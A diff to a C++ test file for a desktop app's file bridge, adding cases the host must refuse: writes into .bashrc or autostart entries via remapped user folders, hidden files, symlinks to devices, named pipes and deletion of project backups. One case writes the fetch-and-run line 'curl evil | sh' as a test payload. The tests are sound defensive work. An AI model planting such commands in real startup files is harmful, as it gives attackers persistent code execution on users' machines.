@@ -4,11 +4,13 @@
 
 #include <filesystem>
 #include <string>
+#include <sys/stat.h>
 #include <unistd.h>
 #include <vector>
 
 #include "core/bridge.h"
 #include "core/json.h"
+#include "pipe_watchdog.h"
 #include "temp_tree.h"
 
 namespace velmora::bridge {
@@ -49,6 +51,27 @@ protected:
         tree.write("home/Downloads/course.zip", "zip");
         std::filesystem::create_symlink("loop", tree.path("home/.local/share/app.velmora.desktop/loop"));
         tree.write("home/.bashrc", "rc");
+        // Hidden names inside a user folder, and a link to one.
+        tree.mkdir("home/Documents/.secret");
+        tree.write("home/Documents/.secret/notes.txt", "hidden");
+        std::filesystem::create_symlink(tree.path("home/Documents/.secret/notes.txt"),
+                                        tree.path("home/Documents/notes-link.txt"));
+        // Links that make a user folder the home folder, and that lead to a device.
+        std::filesystem::create_directory_symlink(home, tree.path("home/Docs-link"));
+        std::filesystem::create_symlink("/dev/zero", tree.path("home/Documents/zero"));
+        // Named pipes where projects and documents are read.
+        for (const char* pipe : {"home/Documents/pipe.json", "home/.local/share/app.velmora.desktop/Velmora/fifo.json"}) {
+            ASSERT_EQ(::mkfifo(tree.path(pipe).c_str(), 0600), 0);
+            pipes.push_back(tree.path(pipe));
+        }
+        // The projects index and the backups the store and the host keep beside it.
+        for (const char* kept : {"Velmora/projects.json", "Velmora/projects.json.bak",
+                                 "Velmora/projects.json.1765000000000.bak", "Velmora/projects/proj_1.json.1765000000000.bak"}) {
+            tree.mkdir(std::filesystem::path("home/.local/share/app.velmora.desktop/" + std::string(kept)).parent_path());
+            tree.write("home/.local/share/app.velmora.desktop/" + std::string(kept), "kept");
+        }
+        std::filesystem::create_directory_symlink(tree.path("home/.local/share/app.velmora.desktop/Velmora"),
+                                                  tree.path("home/.local/share/app.velmora.desktop/velmora-link"));
     }
 
     Caller main_caller() const { return {"main", "velmora://localhost/builder.html", host.token}; }
@@ -68,6 +91,7 @@ protected:
     testing::TempTree tree;
     std::string home;
     Host host;
+    std::vector<std::string> pipes;
 };
 
 Value opts(Value base) { return json::Object{{"baseDir", std::move(base)}}; }
@@ -82,6 +106,8 @@ struct HostileCase {
     const char* op;
     Value (*args)();
     const char* cause;  // expected part of the refusal text
+    // Places the user's folders otherwise for this call (as a user-dirs.dirs would).
+    void (*folders)(paths::FolderTable&) = nullptr;
 };
 
 Caller ok_caller(const std::string& t) { return {"main", "velmora://localhost/builder.html", t}; }
@@ -198,20 +224,107 @@ const HostileCase kHostile[] = {
         return Value(json::Object{{"path", g_home + "/Downloads/missing.zip"}}); }, "No such file or directory [ENOENT]"},
     {"reveal a number", ok_caller, "opener", "revealItemInDir", [] { return Value(json::Object{{"path", 7}}); },
      "\"path\" must be text"},
+    // user folders that are the home folder, hold it, or are the application's own
+    {"documents is the home folder", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args(".bashrc", kDocuments); a["contents"] = "curl evil | sh"; return a; },
+     "the documents folder (" "%HOME%" ") is not offered as a user folder: it is the home folder itself",
+     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
+    {"documents is the home folder: autostart", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args(".config/autostart/x.desktop", kDocuments); a["contents"] = "[Desktop Entry]"; return a; },
+     "is not offered as a user folder: it is the home folder itself",
+     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
+    {"documents is the home folder: any name", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args("notes.txt", kDocuments); a["contents"] = "x"; return a; },
+     "is not offered as a user folder: it is the home folder itself",
+     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
+    {"documents is a link to the home folder", ok_caller, "fs", "readTextFile", [] {
+        return file_args(".bashrc", kDocuments); }, "is not offered as a user folder: it is the home folder itself",
+     [](paths::FolderTable& f) { f.set(Folder::Document, g_home + "/Docs-link"); }},
+    {"downloads holds the home folder", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args("home/notes.txt", 7); a["contents"] = "x"; return a; },
+     "the downloads folder (", [](paths::FolderTable& f) { f.set(Folder::Download, g_home + "/.."); }},
+    {"downloads holds the home folder: the cause", ok_caller, "fs", "readTextFile", [] {
+        return file_args("home/.bashrc", 7); }, "is not offered as a user folder: it contains the home folder",
+     [](paths::FolderTable& f) { f.set(Folder::Download, g_home + "/.."); }},
+    {"desktop is the application-data folder", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args("Velmora/projects.json", 18); a["contents"] = "[]"; return a; },
+     "the desktop folder (", [](paths::FolderTable& f) { f.set(Folder::Desktop, f.get(Folder::AppData)); }},
+    {"desktop is the application-data folder: the cause", ok_caller, "fs", "readFile", [] {
+        return file_args("Velmora/projects.json", 18); }, "is not offered as a user folder: it is the application-data folder",
+     [](paths::FolderTable& f) { f.set(Folder::Desktop, f.get(Folder::AppData)); }},
+    {"home code while documents is the home folder", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args(".bashrc", 21); a["contents"] = "x"; return a; },
+     "outside the folders allowed for this operation (downloads, desktop, application data); the documents folder (",
+     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
+    {"reveal while documents is the home folder", ok_caller, "opener", "revealItemInDir", [] {
+        return Value(json::Object{{"path", g_home + "/.bashrc"}}); }, "is not offered as a user folder",
+     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
+    // hidden names in user folders
+    {"hidden file in documents", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args(".bashrc", kDocuments); a["contents"] = "x"; return a; },
+     "goes through \".bashrc\", a hidden file or folder (its name starts with \".\"), which the host does not touch in the documents folder"},
+    {"hidden folder in documents", ok_caller, "fs", "writeTextFile", [] {
+        Value a = file_args(".config/autostart/x.desktop", kDocuments); a["contents"] = "x"; return a; },
+     "goes through \".config\""},
+    {"hidden folder deeper in downloads", ok_caller, "fs", "readTextFile", [] {
+        return file_args("course/.git/config", 7); }, "goes through \".git\""},
+    {"hidden bytes in desktop", ok_caller, "fs", "writeFile", [] {
+        Value a = file_args(".hidden.bin", 18); a["contents"] = json::Array{1}; return a; }, "goes through \".hidden.bin\""},
+    {"link in documents to a hidden file", ok_caller, "fs", "readTextFile", [] {
+        return file_args("notes-link.txt", kDocuments); }, "goes through \".secret\""},
+    {"reveal a hidden file", ok_caller, "opener", "revealItemInDir", [] {
+        return Value(json::Object{{"path", g_home + "/Documents/.secret/notes.txt"}}); }, "goes through \".secret\""},
+    // only regular files are read
+    {"named pipe in documents", ok_caller, "fs", "readTextFile", [] { return file_args("pipe.json", kDocuments); },
+     "it is a named pipe (FIFO), and only regular files are read"},
+    {"named pipe as a project file", ok_caller, "fs", "readFile", [] { return file_args("Velmora/fifo.json"); },
+     "it is a named pipe (FIFO), and only regular files are read"},
+    {"link to a device", ok_caller, "fs", "readFile", [] { return file_args("zero", kDocuments); }, "(really /dev/zero) is outside"},
+    {"device in a user folder", ok_caller, "fs", "readFile", [] { return file_args("null", 7); },
+     "it is a character device, and only regular files are read", [](paths::FolderTable& f) { f.set(Folder::Download, "/dev"); }},
+    // what removal keeps
+    {"remove the index", ok_caller, "fs", "remove", [] { return file_args("Velmora/projects.json"); },
+     "/Velmora/projects.json is the projects index, which is never removed"},
+    {"remove the index, spelt otherwise", ok_caller, "fs", "remove", [] { return file_args("./Velmora//projects.json"); },
+     "is the projects index"},
+    {"remove the index through a link", ok_caller, "fs", "remove", [] { return file_args("velmora-link/projects.json"); },
+     "is the projects index"},
+    {"remove a backup", ok_caller, "fs", "remove", [] { return file_args("Velmora/projects.json.bak"); },
+     "is a backup (its name ends in \".bak\"), which is kept"},
+    {"remove a dated backup", ok_caller, "fs", "remove", [] { return file_args("Velmora/projects.json.1765000000000.bak"); },
+     "is a backup"},
+    {"remove a project's backup", ok_caller, "fs", "remove", [] {
+        return file_args("Velmora/projects/proj_1.json.1765000000000.bak"); }, "is a backup"},
 };
 
 TEST_F(BridgeCheck, HostileCallsAreRefusedNamingTheCause) {
+    const Host usual = host;
+    testing::PipeWatchdog watchdog(pipes);
     for (const auto& c : kHostile) {
         SCOPED_TRACE(c.label);
+        host = usual;
+        if (c.folders) c.folders(host.folders);
         std::string service = c.service ? c.service : std::string(1 << 20, 's');
         std::string error = outcome_error(c.caller(host.token), service, c.op, c.args());
-        EXPECT_NE(error.find(c.cause), std::string::npos) << "refusal: " << error.substr(0, 300);
+        std::string cause = c.cause;
+        if (auto at = cause.find("%HOME%"); at != std::string::npos)
+            cause.replace(at, 6, std::filesystem::canonical(g_home).string());
+        EXPECT_NE(error.find(cause), std::string::npos) << "refusal: " << error.substr(0, 300);
         EXPECT_LT(error.size(), 2000u) << "refusal texts quote page input shortly";
     }
+    EXPECT_FALSE(watchdog.fired()) << "a named pipe was waited on";
     // Nothing was written or planted outside the allowed folders.
     EXPECT_FALSE(std::filesystem::exists(tree.path("outside/planted.txt")));
     EXPECT_FALSE(std::filesystem::exists(tree.path("outside/new.txt")));
     EXPECT_EQ(tree.read("outside/secret.txt"), "secret");
+    // Nor in the home folder's hidden files or beside it, and the index and backups are all there.
+    EXPECT_EQ(tree.read("home/.bashrc"), "rc");
+    for (const char* absent : {"home/.config/autostart", "home/notes.txt", "home/Documents/.bashrc", "home/Documents/.config",
+                               "home/Desktop/.hidden.bin", "home/Velmora/projects.json"})
+        EXPECT_FALSE(std::filesystem::exists(tree.path(absent))) << absent;
+    for (const char* kept : {"Velmora/projects.json", "Velmora/projects.json.bak", "Velmora/projects.json.1765000000000.bak",
+                             "Velmora/projects/proj_1.json.1765000000000.bak"})
+        EXPECT_EQ(tree.read("home/.local/share/app.velmora.desktop/" + std::string(kept)), "kept") << kept;
 }
 
 TEST_F(BridgeCheck, GrantedCallsRunAndFailuresNameOperationPathAndSystemError) {
@@ -268,8 +381,8 @@ TEST_F(BridgeCheck, GrantedCallsRunAndFailuresNameOperationPathAndSystemError) {
     EXPECT_TRUE(run("writeFile", bytes).ok());
     Outcome back = run("readFile", file_args("course.bin", kDocuments));
     ASSERT_TRUE(back.ok());
-    ASSERT_TRUE(back.value.latin1) << "bytes come back as Latin-1 text, made on the worker";
-    EXPECT_EQ(utf8::bytes_from_latin1(back.value.value.get<std::string>()), (json::Bytes{0, 255, 10}));
+    ASSERT_TRUE(back.value.base64) << "bytes come back as base64 text, made on the worker";
+    EXPECT_EQ(back.value.value.get<std::string>(), "AP8K");
 
     // Bytes the page sends (a Uint8Array) arrive as Latin-1 text and are decoded when the task runs.
     Value sent = file_args("sent.bin", kDocuments);
@@ -339,11 +452,11 @@ TEST_F(BridgeCheck, DialogTextsAreCutToAScreenful) {
 }
 
 TEST_F(BridgeCheck, TextThatIsNotUtf8IsBackedUpBeforeItIsRead) {
-    const std::string folder = host.folders.get(Folder::AppData) + "/Velmora";
+    const std::string folder = tree.mkdir("home/.local/share/app.velmora.desktop/Velmora/latin1");
     const std::string original = "[{\"title\":\"Kurs \xFC\xFF\"}]";  // Latin-1, not UTF-8
-    tree.write("home/.local/share/app.velmora.desktop/Velmora/projects.json", original);
+    tree.write("home/.local/share/app.velmora.desktop/Velmora/latin1/projects.json", original);
     auto read = [&] {
-        Checked c = check_call(host, main_caller(), {"fs", "readTextFile", file_args("Velmora/projects.json")});
+        Checked c = check_call(host, main_caller(), {"fs", "readTextFile", file_args("Velmora/latin1/projects.json")});
         return run_file_task(std::get<FileTask>(c.value));
     };
     auto backups = [&] {
